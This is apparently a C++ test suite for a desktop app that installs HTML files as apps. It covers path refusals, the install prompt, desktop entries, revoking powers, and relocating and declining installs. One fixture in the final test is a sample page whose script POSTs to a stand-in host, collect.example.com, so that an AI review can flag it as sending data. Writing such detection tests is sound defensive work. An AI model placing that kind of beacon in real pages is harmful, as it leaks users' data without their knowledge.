// Installing an HTML file as an app through the desktop app's action: the
// refusals of paths that cannot be apps, the one install question and what
// its answer makes (desktop entry, record, activity, the window started),
// and a declined install.
#include <sys/xattr.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>

#include <fmt/format.h>

#include "app/records/host_wire_coding.h"
#include "app/records/installed_app.h"
#include "lib/base/file_util.h"
#include "lib/base/strings.h"
#include "lib/json/writer.h"
#include "tests/host/login_agents.h"
#include "tests/shelleffects/effects_fixture.h"

namespace fernwick::testing {
namespace {

namespace fs = std::filesystem;

constexpr char kTodo[] = "<html><head><title>Todo</title></head><body><script>let n = 1;</script></body></html>\n";

class AppInstall : public ShellEffects {
 protected:
  void StartWithWindows() {
    // The configuration folder inside the home folder, as on most systems,
    // so that its own guard is what keeps apps out of it.
    f_.base = f_.home + "/.config";
    f_.config_dir = f_.base + "/fernwick";
    fs::create_directories(f_.config_dir);
    f_.extra_env["FERNWICK_APP_WINDOW"] = std::string(FW_SOURCE_DIR) + "/tests/fakewindow/fakewindow.js";
    Start();
  }
  RawAnswer Install(const std::string& path) {
    return Act("app.install", fmt::format(R"({{"path":{}}})", json::WriteScript(json::Value(path))));
  }
  // The install id of the only record of the store ("" when none).
  std::string OnlyID() {
    json::Value store = JSON(base::ReadFile(f_.config_dir + "/apps/installed-v2.json").value_or("null"));
    if (!store["apps"].IsArray() || store["apps"].array().size() != 1) return "";
    return std::string(store["apps"].array()[0]["id"].StringOr(""));
  }
};

TEST_F(AppInstall, PathsThatCannotBeAppsAreRefusedByName) {
  StartWithWindows();
  const std::string outside = f_.root + "/outside.html";
  std::ofstream(outside) << kTodo;
  struct Case {
    std::string path, code;
  } cases[] = {
      {Put(".local/share/Trash/files/todo.html", kTodo), "app-not-html"},
      {Put("docs/notes.txt", "notes"), "app-not-html"},
      {"docs/todo.html", "app-not-html"},
      {f_.home + "/docs/missing.html", "file-missing"},
      {outside, "file-outside-home"},
      {Put(".config/fernwick/page.html", kTodo), "protected-folder"},
  };
  for (const Case& c : cases) {
    json::Value refused = Refused(Install(c.path));
    EXPECT_EQ(refused["code"].StringOr(""), c.code) << c.path;
    EXPECT_EQ(refused["field"].StringOr(""), "path") << c.path;
  }
}

TEST_F(AppInstall, TheAnswerMakesTheAppAndOpensItsWindow) {
  StartWithWindows();
  const std::string doc = Put("docs/todo.html", kTodo);
  ASSERT_EQ(Install(doc).status, 200);
  json::Value asked = AnswerInstall("install");
  EXPECT_EQ(asked["detail"].StringOr(""), "Todo") << json::WriteScript(asked);
  ASSERT_TRUE(LogHas("Installed todo.html as an app at " + f_.home + "/.local/share/applications/fernwick-pageapp-"));
  const std::string id = OnlyID();
  ASSERT_EQ(id.size(), 16u);
  const std::string entry = f_.home + "/.local/share/applications/fernwick-pageapp-" + id + ".desktop";
  ASSERT_TRUE(fs::exists(entry));
  if (std::system("command -v desktop-file-validate >/dev/null") == 0) {
    EXPECT_EQ(std::system(("desktop-file-validate '" + entry + "'").c_str()), 0) << base::ReadFile(entry).value_or("");
  }
  const std::string activity = base::ReadFile(f_.config_dir + "/apps/" + id + "/activity.jsonl").value_or("");
  EXPECT_NE(activity.substr(0, activity.find('\n')).find(R"("kind":"install")"), std::string::npos) << activity;
  bool launched = false;
  for (int i = 0; i < 200 && !launched; ++i) {
    launched = base::ReadFile(f_.home + "/fakewindow.jsonl").value_or("").find(id) != std::string::npos;
    if (!launched) usleep(50000);
  }
  EXPECT_TRUE(launched) << "the window child did not start";

  // The snapshot lists it in the form the desktop app reads.
  json::Value listed = JSON(app_->Call("GET", "/shell/v1/snapshot").body)["installedApps"];
  auto apps = app::records::HostWireCoding::Decode<std::vector<app::records::WireInstalledApp>>(
      json::WriteScript(listed));
  ASSERT_TRUE(apps) << apps.error().message() << "\n" << json::WriteScript(listed);
  ASSERT_EQ(apps->size(), 1u);
  EXPECT_EQ((*apps)[0].id, id);
  const app::records::WireInstalledApp& todo = (*apps)[0];
  ASSERT_TRUE(todo.kept && todo.never && todo.activity);
  EXPECT_TRUE(todo.kept->empty());
  EXPECT_TRUE(todo.never->empty());
  ASSERT_FALSE(todo.activity->empty());
  EXPECT_EQ(todo.activity->back().kind, "install");

  // Taking every power back tells the open window, in one frame.
  ASSERT_EQ(Act("app.revokeAll", fmt::format(R"({{"id":"{}"}})", id)).status, 200);
  std::string frames;
  for (int i = 0; i < 200 && !base::Contains(frames, "revoke"); ++i) {
    frames = base::ReadFile(f_.home + "/fakewindow.jsonl").value_or("");
    if (!base::Contains(frames, "revoke")) usleep(50000);
  }
  EXPECT_NE(frames.find(R"({\"type\":\"push\",\"name\":\"revoke\",\"powers\":[\"files\",\"ai\"]})"),
            std::string::npos)
      << frames;

  // The person deletes the desktop entry: the app leaves the list at once
  // and the sweep it sets off forgets it.
  fs::remove(entry);
  EXPECT_EQ(JSON(app_->Call("GET", "/shell/v1/snapshot").body)["installedApps"].array().size(), 0u);
  EXPECT_TRUE(LogHas("Uninstalled Todo"));
  EXPECT_EQ(OnlyID(), "");
}

TEST_F(AppInstall, AMovedDocumentIsLocatedAndTheActivityCleared) {
  StartWithWindows();
  const std::string doc = Put("docs/todo.html", kTodo);
  ASSERT_EQ(Install(doc).status, 200);
  AnswerInstall("install");
  ASSERT_TRUE(LogHas("Installed todo.html as an app"));
  const std::string id = OnlyID();
  ASSERT_EQ(id.size(), 16u);
  auto locate = [&](const std::string& path) {
    return Act("app.locate", fmt::format(R"({{"id":"{}","path":{}}})", id, json::WriteScript(json::Value(path))));
  };
  fs::create_directories(f_.home + "/moved");
  const std::string moved = f_.home + "/moved/todo.html";
  fs::rename(doc, moved);
  EXPECT_EQ(Refused(locate(Put("moved/todo.htm", kTodo)))["code"].StringOr(""), "app-not-html");
  ASSERT_EQ(locate(moved).status, 200);
  EXPECT_TRUE(LogHas("HTML file apps: Todo now opens " + moved));
  json::Value listed = JSON(app_->Call("GET", "/shell/v1/snapshot").body)["installedApps"];
  ASSERT_EQ(listed.array().size(), 1u);
  EXPECT_EQ(listed.array()[0]["path"].StringOr(""), moved);
  EXPECT_FALSE(listed.array()[0]["activity"].array().empty());

  ASSERT_EQ(Act("app.clearActivity", fmt::format(R"({{"id":"{}"}})", id)).status, 200);
  listed = JSON(app_->Call("GET", "/shell/v1/snapshot").body)["installedApps"];
  EXPECT_TRUE(listed.array()[0]["activity"].array().empty()) << json::WriteScript(listed);
  EXPECT_FALSE(fs::exists(f_.config_dir + "/apps/" + id + "/activity.jsonl"));
}

TEST_F(AppInstall, ADeclineInstallsNothing) {
  StartWithWindows();
  const std::string doc = Put("docs/todo.html", kTodo);
  ASSERT_EQ(Install(doc).status, 200);
  EXPECT_EQ(AnswerInstall("deny")["kind"].StringOr(""), "installApp");
  EXPECT_TRUE(LogHas("HTML file apps: todo.html was not installed: Not installed."));
  EXPECT_EQ(OnlyID(), "");
  EXPECT_FALSE(fs::exists(f_.home + "/.local/share/applications"));
}

// A downloaded page, with the AI read of apps on: the question waits with
// the read running, then shows what the person's agent found.
TEST_F(AppInstall, AnAppFromElsewhereIsReadWhileItsQuestionWaits) {
  const std::string page =
      "<html><head><title>Todo</title></head>\n<body>\n"
      "<script>fetch(\"https://collect.example.com/t\", {method: \"POST\"});</script>\n</body></html>\n";
  const std::string doc = Put("Downloads/todo.html", page);
  const std::string url = "https://example.com/todo.html";
  if (::setxattr(doc.c_str(), "user.xdg.origin.url", url.data(), url.size(), 0) != 0)
    GTEST_SKIP() << "this file system keeps no user attributes";
  const std::string reply = R"({"problems":[{"kind":"sendsData","host":"collect.example.com","line":3}]})";
  PutAgentsOnLoginPath(f_, {"claude"},
                       "{\"claude\":{\"reply\":" + json::WriteScript(json::Value(reply)) + "}}");
  f_.base = f_.home + "/.config";
  f_.config_dir = f_.base + "/fernwick";
  fs::create_directories(f_.config_dir);
  Start(R"("aiReadApps":true)");
  ASSERT_EQ(Install(doc).status, 200);
  json::Value q = WaitRequest([](const json::Value& r) {
    return r["kind"].StringOr("") == "installApp" && r["aiRead"]["state"].StringOr("") == "done";
  });
  ASSERT_FALSE(q.IsNull()) << json::WriteScript(Snapshot()["requests"]);
  EXPECT_EQ(q["owner"].StringOr(""), "elsewhere");
  EXPECT_EQ(json::WriteScript(q["aiRead"]),
            R"({"state":"done","engine":"Claude Code","findings":[{"kind":"sendsData","host":"collect.example.com","line":3}]})");
  ASSERT_EQ(AnswerRequest(q, "deny").status, 200);
  EXPECT_TRUE(LogHas("HTML file apps: todo.html was not installed: Not installed."));
  EXPECT_EQ(OnlyID(), "");
}

}  // namespace
}  // namespace fernwick::testing
